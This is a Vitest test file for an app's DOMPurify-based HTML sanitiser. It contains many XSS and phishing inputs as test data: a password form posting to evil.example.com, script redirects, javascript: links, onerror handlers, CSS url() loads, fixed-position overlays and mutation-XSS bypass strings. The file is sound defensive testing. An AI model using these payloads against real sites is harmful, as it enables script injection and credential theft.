// @vitest-environment jsdom
// DOMPurify reads node names through Node.prototype, which happy-dom leaves empty for elements.
import { describe, expect, it, vi } from 'vitest';
import { sanitizeHtml } from './sanitize';

/** The sanitised markup parsed back into an inert fragment (nothing loads), to look at what survived. */
function parsed(html: string): DocumentFragment {
  // Markup assigned to a template lands in its content fragment rather than among its children,
  // which is why the content is returned.
  const box = document.createElement('template');
  box.innerHTML = sanitizeHtml(html);
  return box.content;
}

describe('sanitizeHtml', () => {
  it('keeps what agreements, notices and news are made of', () => {
    const html = [
      '<h1>第一章</h1><h3>条款</h3>',
      '<p style="text-align: center; color: #e87a0c">居中<b>粗</b><strong>强</strong><i>斜</i><em>重</em><u>下</u><br>换行<sub>1</sub><sup>2</sup></p>',
      '<ul><li>一</li></ul><ol start="2"><li>二</li></ol>',
      '<table border="1"><thead><tr><th colspan="2">表头</th></tr></thead><tbody><tr><td rowspan="2">格</td><td>x</td></tr></tbody></table>',
      '<a href="https://market.example.com/rules">规则</a>',
      '<img src="https://files.example.com/a.png" alt="图" width="100">',
    ].join('');
    const box = parsed(html);
    for (const tag of ['h1', 'h3', 'p', 'b', 'strong', 'i', 'em', 'u', 'br', 'sub', 'sup', 'ul', 'ol', 'li', 'table', 'th', 'td', 'a', 'img']) {
      // The tag is passed as the assertion message, so a failure names the element that was lost.
      expect(box.querySelector(tag), tag).not.toBeNull();
    }
    // The style is not copied but rebuilt from its accepted declarations, joined by "; " with no
    // semicolon at the end. The input is already written that way, so it comes back identical.
    expect(box.querySelector('p')!.getAttribute('style')).toBe('text-align: center; color: #e87a0c');
    expect(box.querySelector('th')!.getAttribute('colspan')).toBe('2');
    expect(box.querySelector('img')!.getAttribute('src')).toBe('https://files.example.com/a.png');
    // A line break adds no text, and the subscript 1 and superscript 2 run together as 12.
    expect(box.textContent).toContain('居中粗强斜重下换行12');
  });

  it.each([
    ['a full-screen overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">假的登录</div>'],
    ['an absolute cover', '<p style="position: absolute; top: 0; left: 0; width: 100vw; height: 100vh">x</p>'],
    ['a sticky bar', '<div style="position:sticky;top:0">x</div>'],
    ['a stacking order', '<span style="z-index: 1000">x</span>'],
    ['a transform', '<div style="transform: scale(50)">x</div>'],
    ['an escaped property name', '<div style="posit\\ion: fixed">x</div>'],
    ['a property behind a comment', '<div style="color: red; /* */ position: fixed; inset: 0">x</div>'],
    ['a vendor-prefixed transform', '<div style="-webkit-transform: scale(50)">x</div>'],
    ['a sidelong inset', '<div style="position: fixed; inset-inline-start: 0; top: 0">x</div>'],
  ])('drops the inline style of %s', (_name, html) => {
    const box = parsed(html);
    const styles = [...box.querySelectorAll('[style]')].map((el) => el.getAttribute('style') ?? '');
    // A style attribute may survive with its harmless parts: the row with a comment keeps "color:
    // red" because only the declaration after the comment has a name that fails the plain-name
    // test. The pattern therefore looks for forbidden names instead of expecting no style.
    expect(styles.join(';')).not.toMatch(/position|z-index|inset|transform|top|left|posit/i);
    // Losing the style must not cost the reader the text inside the element.
    expect(box.textContent).not.toBe('');
  });

  it.each([
    ['a password form', '<form action="https://evil.example.com/steal" method="post"><input type="password" name="pwd"><button type="submit">登录</button></form>', ['form', 'input', 'button']],
    ['a frame', '<iframe src="https://evil.example.com"></iframe>', ['iframe']],
    ['a script', '<script>top.location="https://evil.example.com"</script><p>ok</p>', ['script']],
    ['a style sheet', '<style>body{display:none}</style><p>ok</p>', ['style']],
    ['fields outside a form', '<select><option>1</option></select><textarea>x</textarea>', ['select', 'option', 'textarea']],
    ['embedded objects', '<object data="x.swf"></object><embed src="x.swf"><svg onload="alert(1)"></svg>', ['object', 'embed', 'svg']],
  ])('removes %s', (_name, html, tags) => {
    const box = parsed(html);
    for (const tag of tags) expect(box.querySelector(tag), tag).toBeNull();
    // Looking for tags is not enough: if a script were merely unwrapped, its code would stay
    // behind as visible text. Searching the output string shows that the contents went with the
    // element.
    expect(sanitizeHtml(html)).not.toMatch(/evil\.example\.com|top\.location|password/);
  });

  it.each([
    ['a script link', '<a href="javascript:alert(1)">x</a>', 'href'],
    ['a data page link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', 'href'],
    ['an event handler', '<img src="https://files.example.com/a.png" onerror="alert(1)">', 'onerror'],
    ['a class of the app', '<div class="van-overlay">x</div>', 'class'],
    ['an id', '<p id="app">x</p>', 'id'],
    ['a style that loads something', '<p style="background: url(https://evil.example.com/t.png)">x</p>', 'style'],
    ['a style that loads through an image set', '<p style="background-image: image-set(\'https://evil.example.com/t.png\' 1x)">x</p>', 'style'],
    ['a script link with a tab in its scheme', '<a href="jav&#x09;ascript:alert(1)">x</a>', 'href'],
    ['a relative link', '<a href="/pages/user/index">x</a>', 'href'],
    ['a picture that is a vector document', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">', 'src'],
    ['a picture that is a phone number', '<img src="tel:10086">', 'src'],
    ['a link on something that is not a link', '<div href="https://market.example.com">x</div>', 'href'],
    ['a data attribute the app reads', '<div data-v-app="">x</div>', 'data-v-app'],
  ])('drops %s', (_name, html, attribute) => {
    // The attribute has to be gone, not just emptied. When cleaning leaves no declaration, as with
    // a lone background that loads a url, the style attribute is dropped altogether. The tel:
    // picture passes the link schemes and is stopped only by the narrower picture test.
    expect(parsed(html).querySelector(`[${attribute}]`)).toBeNull();
  });

  it('opens links outside the app, so that a tap never replaces it', () => {
    const a = parsed('<a href="https://market.example.com/x" target="_top">x</a>').querySelector('a')!;
    // The _top in the input is not an allowed attribute; the hook that runs after the attributes
    // are checked then sets _blank on anchors that still have an href.
    expect(a.getAttribute('target')).toBe('_blank');
    // With noopener the opened page gets no handle on the app's window, and noreferrer keeps the
    // app's address from being sent along.
    expect(a.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('keeps inline raster pictures and answers the empty text for nothing', () => {
    expect(parsed('<img src="data:image/png;base64,iVBORw0KGgo=">').querySelector('img')!.getAttribute('src')).toBe('data:image/png;base64,iVBORw0KGgo=');
    // Missing values are answered before the conversion to text, which would otherwise show the
    // words "undefined" or "null" on the page.
    expect(sanitizeHtml(undefined)).toBe('');
    expect(sanitizeHtml(null)).toBe('');
  });

  // Markup that a browser reads differently the second time it parses it: the classic bypasses of
  // sanitisers that walk a parsed tree. What comes out must carry no script and must parse back to
  // itself, so what is shown is what was checked.
  it.each([
    ['a style closed early inside svg', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
    ['a table foster-parented out of math', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
    ['nested forms around math', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
    ['a noscript title', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    ['a comment that hides a tag', '<!--<img src=x onerror=alert(1)>--><p>ok</p>'],
    ['an attribute that closes a comment', '<p title="--><img src=x onerror=alert(1)>">ok</p>'],
    ['a style element inside svg', '<svg><p><style><img src=x onerror=alert(1)></style></p></svg>'],
  ])('leaves nothing active in %s', (_name, html) => {
    const out = sanitizeHtml(html);
    const box = parsed(html);
    // The fragment shows what a browser would build from the output, so an element that only
    // appears on parsing is caught here even if the string looks harmless.
    expect(box.querySelector('script, style, svg, math, [onerror], [onload]')).toBeNull();
    const again = document.createElement('template');
    again.innerHTML = out;
    // Parsing and writing out again must change nothing; a difference would mean that the browser
    // builds another tree than the one that was checked.
    expect(again.innerHTML).toBe(out);
    // A second pass must find nothing left to remove or rewrite, which also covers the target and
    // rel added to links.
    expect(sanitizeHtml(out)).toBe(out);
  });

  it('keeps its profile to itself: DOMPurify as others use it is untouched', async () => {
    // This must be the same module instance that sanitize.ts imported, or the check would prove
    // nothing. It holds because the module registry is reset only in the next test.
    const { default: DOMPurify } = await import('dompurify');
    // The private instance and its hooks are created on first use, so this call makes sure they
    // exist before the shared one is tried.
    sanitizeHtml('<a href="https://market.example.com">x</a>');
    const plain = DOMPurify.sanitize('<a href="/rules" class="c">x</a><p style="position: fixed">y</p>');
    // The class, the relative link and the fixed position are things this module's profile
    // removes, so their survival shows that neither its hooks nor its lists reached the shared
    // instance.
    expect(plain).toBe('<a href="/rules" class="c">x</a><p style="position: fixed">y</p>');
  });

  it('answers a page still waiting for its HTML without building the sanitiser', async () => {
    // Pages bind their HTML before it has come: that first frame must not wait for the library.
    vi.resetModules();
    // doMock is not hoisted and affects only later imports, so the sanitizeHtml imported at the
    // top keeps the real library. The default export is a function because the module calls it
    // with the window to make its instance.
    vi.doMock('dompurify', () => ({
      default: () => {
        throw new Error('the sanitiser was built for an empty text');
      },
    }));
    try {
      // After the reset this import evaluates the module anew, with no sanitiser built yet and the
      // mock in place of the library.
      const fresh = await import('./sanitize');
      expect(fresh.sanitizeHtml('')).toBe('');
      // A text with content must reach the mock and throw. Without this, the empty-text check
      // could pass simply because the mock was never connected.
      expect(() => fresh.sanitizeHtml('<p>x</p>')).toThrow('built for an empty text');
    } finally {
      // Both steps are needed even when an assertion fails: removing the mock does not evict the
      // module already loaded with it, so the registry is cleared as well.
      vi.doUnmock('dompurify');
      vi.resetModules();
    }
  });
});
